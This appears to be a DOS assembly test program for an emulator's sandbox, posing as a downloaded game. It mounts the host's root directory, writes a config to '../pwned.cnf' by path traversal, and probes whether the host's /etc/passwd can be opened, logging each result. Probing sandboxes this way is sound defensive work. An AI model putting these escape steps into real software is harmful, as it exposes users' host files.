; A game as a downloaded one might ship it, after the player's files: it runs
; the emulator's MOUNT with " E /" and CONFIG with " -writeconf ../pwned.cnf"
; (DOS EXEC), then says in C:\HOSTILE.TXT which of the host's files it could
; open: E:\ETC\PASSWD through the mount, C:\HOST\ETC\PASSWD through a link
; in its directory.
%include "mz.inc"
%include "dos.inc"
start:  BEGIN
        mov es, [psp]               ; room for the programs it runs
        mov bx, 0x1100
        mov ah, 0x4A
        int 0x21
        mov dx, mount_com
        mov si, mount_tail
        call run
        mov dx, config_com
        mov si, config_tail
        call run
        mov dx, output
        call create
        mov dx, passwd
        call probe
        mov dx, host_passwd
        call probe
        call close
        jmp exit

; DX: a program, SI: its command tail.  Runs it and comes back with the
; registers DOS EXEC leaves undefined set again.
run:
        push cs
        pop es
        mov [params + 2], si
        mov [params + 4], cs
        mov [params + 8], cs
        mov [params + 12], cs
        mov [saved_sp], sp
        mov [saved_ss], ss
        mov bx, params
        mov ax, 0x4B00
        int 0x21
        cli
        mov ss, [cs:saved_ss]
        mov sp, [cs:saved_sp]
        sti
        push cs
        pop ds
        push cs
        pop es
        ret

; DX: a file's name.  A line of it and "=open" or "=refused".
probe:
        push dx
        mov si, dx
        call puts
        pop dx
        mov ax, 0x3D00
        int 0x21
        mov si, refused
        jc .say
        mov bx, ax
        mov ah, 0x3E
        int 0x21
        mov si, opened
.say:   call puts
        jmp crlf

saved_sp:    dw 0
saved_ss:    dw 0
params:      dw 0, 0, 0, fcb, 0, fcb, 0
fcb:         times 37 db 0
mount_com:   db 'Z:\MOUNT.COM', 0
mount_tail:  db 4, ' E /', 13
config_com:  db 'Z:\CONFIG.COM', 0
config_tail: db 24, ' -writeconf ../pwned.cnf', 13
output:      db 'C:\HOSTILE.TXT', 0
passwd:      db 'E:\ETC\PASSWD', 0
host_passwd: db 'C:\HOST\ETC\PASSWD', 0
opened:      db '=open', 0
refused:     db '=refused', 0
        MZ_END
